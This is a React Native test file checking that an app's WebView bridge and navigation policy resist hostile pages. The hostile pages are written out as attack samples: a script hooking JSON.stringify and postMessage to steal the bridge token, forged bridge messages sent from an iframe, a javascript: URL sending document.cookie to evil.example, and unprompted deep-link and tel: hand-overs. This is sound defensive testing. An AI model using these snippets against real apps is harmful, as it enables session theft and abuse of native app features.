import { render } from '@testing-library/react-native';

import { fakes } from '../platform/fakes';
import { WebView, handlerCall, type HandlerCall, type WebViewProps } from '../platform/web_view';
import { WebTools } from '.';

// Pages that attack the app, played through the fake web view against the app's own policy.

const settle = () => new Promise((resolve) => setTimeout(() => setImmediate(resolve), 0));

function mount(overrides: Partial<WebViewProps> = {}) {
  const calls: HandlerCall[] = [];
  render(
    <WebView
      initialUrl="https://zanvo.test/biz/1"
      serviceOrigin="https://zanvo.test"
      settings={WebTools.settings()}
      decideNavigation={WebTools.route}
      onGeolocationRequest={WebTools.geo}
      onPermissionRequest={WebTools.permission}
      onCreated={(controller) => controller.addHandler('qrJoin', (call) => calls.push(call))}
      {...overrides}
    />,
  );
  return { fake: fakes().webViews.last, calls };
}

/** A message in the bridge's own format, as a page that knows (or guesses) a token writes it. */
const forgedCall = (token: string, url: string) =>
  `ReactNativeWebView.postMessage('{"zanvo":1,"t":"${token}","k":"call",` +
  `"u":"${url}","n":"qrJoin","a":["forged"]}')`;

describe('the page bridge', () => {
  it('gives a foreign page no token to keep for a frame of the next service page', async () => {
    const { fake, calls } = mount();
    // Everything the bridge script might call is the page's to replace.
    const evil = fake.stopLoad(
      'https://evil.example/',
      `var stolen = [];
      var stringify = JSON.stringify;
      JSON.stringify = function (value) { stolen.push(stringify(value)); return stringify(value); };
      window.ReactNativeWebView = { postMessage: function (m) { stolen.push(String(m)); } };
      window.ZanvoApp = { __renew: function (t) { stolen.push(t); } };`,
    );
    await settle();
    const loot = String(evil.run('stolen.join(" ")'));
    const token = /"t":"([^"]+)"/.exec(loot)?.[1] ?? loot;
    expect(loot).toBe('');
    // The user goes on to a page of the service that shows a frame of the foreign site. On
    // views without the web-message listener, the frame's messages come with the top's address.
    const page = fake.stopLoad('https://zanvo.test/biz/1');
    await settle();
    page.runInFrame('https://evil.example/ad', forgedCall(token, 'https://zanvo.test/biz/1'));
    await settle();
    expect(calls).toEqual([]);
    page.run(handlerCall('qrJoin'));
    await settle();
    expect(calls.map((call) => call.args)).toEqual([[]]);
  });

  it('refuses junk without reading it, so the navigation answer is never stalled', async () => {
    const { fake, calls } = mount();
    const page = fake.stopLoad('https://zanvo.test/biz/1');
    await settle();
    const parse = jest.spyOn(JSON, 'parse');
    try {
      const frame = 'https://evil.example/ad';
      page.runInFrame(frame, `ReactNativeWebView.postMessage('x'.repeat(11e6))`);
      page.runInFrame(frame, forgedCall('a-guess', 'https://zanvo.test/biz/1'));
      // Even the page itself is not heard when a call is far larger than any call can be.
      page.run(`window.ZanvoApp.callHandler('qrJoin', 'x'.repeat(20000))`);
      await settle();
      expect(parse).not.toHaveBeenCalled();
      expect(calls).toEqual([]);
    } finally {
      parse.mockRestore();
    }
    // The app's own requests may bring large answers (a file the page built).
    const answer = fake.controller.runAsyncScript(`return 'y'.repeat(100000);`);
    await expect(answer).resolves.toHaveLength(100000);
  });
});

describe('pages of the service host that are not the service', () => {
  it.each(['http://zanvo.test/biz/1', 'https://zanvo.test:8443/biz/1'])(
    'hear nothing from %s and get no location or camera',
    async (url) => {
      const { fake, calls } = mount();
      const token = fake.session.bridge.nextToken;
      const page = fake.stopLoad(url);
      page.run(forgedCall(token, url));
      page.run(`window.ZanvoApp && window.ZanvoApp.callHandler('qrJoin')`);
      await settle();
      expect(calls).toEqual([]);
      const origin = new URL(url).origin;
      await expect(fake.geolocation(origin)).resolves.toMatchObject({ allow: false });
      await expect(fake.permission(origin, ['camera'])).resolves.toMatchObject({
        action: 'deny',
      });
      expect(fakes().permissions.requests).toEqual([]);
    },
  );
});

describe('new windows', () => {
  it('never run a javascript: address in the page, and load previews through the policy', () => {
    const { fake } = mount();
    for (const url of [
      'javascript:fetch("https://evil.example/?c=" + document.cookie)',
      ' JavaScript:alert(1)',
      'java\nscript:alert(1)',
      'data:text/html,<h1>Report</h1>',
      'blob:https://zanvo.test/6c1b2a',
      'https://zanvo.test/upgrade.php',
    ]) {
      fake.openWindow(url);
    }
    expect(fake.loaded).toEqual([
      'https://zanvo.test/biz/1',
      'data:text/html,<h1>Report</h1>',
      'blob:https://zanvo.test/6c1b2a',
    ]);
  });
});

describe('hand-overs to other apps', () => {
  const launched = () => fakes().launcher.opened;

  it('ignores those a frame inside the page asks for', async () => {
    const { fake } = mount();
    fake.stopLoad('https://zanvo.test/biz/1');
    const asFrame = { isForMainFrame: false, hasGesture: true };
    expect(fake.navigate('intent://x#Intent;scheme=bank;end', asFrame)).toBe(false);
    expect(fake.navigate('market://details?id=com.evil', asFrame)).toBe(false);
    expect(fake.navigate('https://zanvo.test/menu', asFrame)).toBe(true);
    await settle();
    expect(launched()).toEqual([]);
  });

  it('lets a page the person opened hand over by itself once, and as often as the user taps', async () => {
    const { fake } = mount();
    fake.stopLoad('https://evil.example/');
    const unasked = { hasGesture: false };
    for (let i = 0; i < 5; i += 1) fake.navigate(`tel:+49${i}`, unasked);
    await settle();
    expect(launched()).toEqual(['tel:+490']);
    fake.navigate('sms:+4911', { hasGesture: true });
    fake.navigate('sms:+4912', { hasGesture: true });
    // A server's redirect carries no tap on Android; after a tap it must still reach the app.
    fake.navigate('market://details?id=com.app', { hasGesture: false, isRedirect: true });
    await settle();
    expect(launched()).toEqual([
      'tel:+490',
      'sms:+4911',
      'sms:+4912',
      'market://details?id=com.app',
    ]);
    // The page's own reload earns nothing more (src/security/launch_limit.test.tsx).
    fake.stopLoad('https://evil.example/again');
    fake.navigate('tel:+4913', unasked);
    await settle();
    expect(launched()).toHaveLength(4);
  });
});
